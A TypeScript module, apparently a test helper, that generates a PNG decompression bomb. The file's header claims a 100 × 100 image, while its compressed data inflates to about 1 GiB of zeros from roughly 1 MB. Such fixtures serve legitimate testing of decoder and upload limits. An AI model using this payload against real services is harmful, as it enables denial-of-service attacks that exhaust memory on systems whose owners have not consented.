import { constants, crc32, deflateRawSync } from 'node:zlib';

const MIB = 1 << 20;

function chunk(type: string, body: Uint8Array): Buffer {
  const head = Buffer.alloc(8);
  head.writeUInt32BE(body.length, 0);
  head.write(type, 4, 'latin1');
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(Buffer.concat([head.subarray(4), body])));
  return Buffer.concat([head, body, crc]);
}

/**
 * A decompression bomb: an RGB PNG whose header says 100 × 100 (30 100 bytes of image data) and
 * whose one IDAT inflates to `mebibytes` MiB of zeros. One MiB of zeros deflates to about 1 KB;
 * a full flush ends that block on a byte boundary, so copies of it make a valid stream, and the
 * default 1 GiB comes out a file of about 1 MB.
 */
export function pngBomb(mebibytes = 1024): Uint8Array {
  const block = deflateRawSync(new Uint8Array(MIB), {
    level: 9,
    finishFlush: constants.Z_FULL_FLUSH,
  });
  const adler = Buffer.alloc(4);
  adler.writeUInt32BE(((mebibytes * MIB) % 65521) * 65536 + 1); // Adler-32 of all zeros
  const stream = Buffer.concat([
    Buffer.from([0x78, 0xda]), // zlib header, best compression
    ...Array.from({ length: mebibytes }, () => block),
    Buffer.from([0x03, 0x00]), // an empty final block
    adler,
  ]);
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(100, 0);
  ihdr.writeUInt32BE(100, 4);
  ihdr[8] = 8; // bits per sample
  ihdr[9] = 2; // RGB
  const png = Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', ihdr),
    chunk('IDAT', stream),
    chunk('IEND', new Uint8Array(0)),
  ]);
  return new Uint8Array(png.buffer, png.byteOffset, png.length);
}
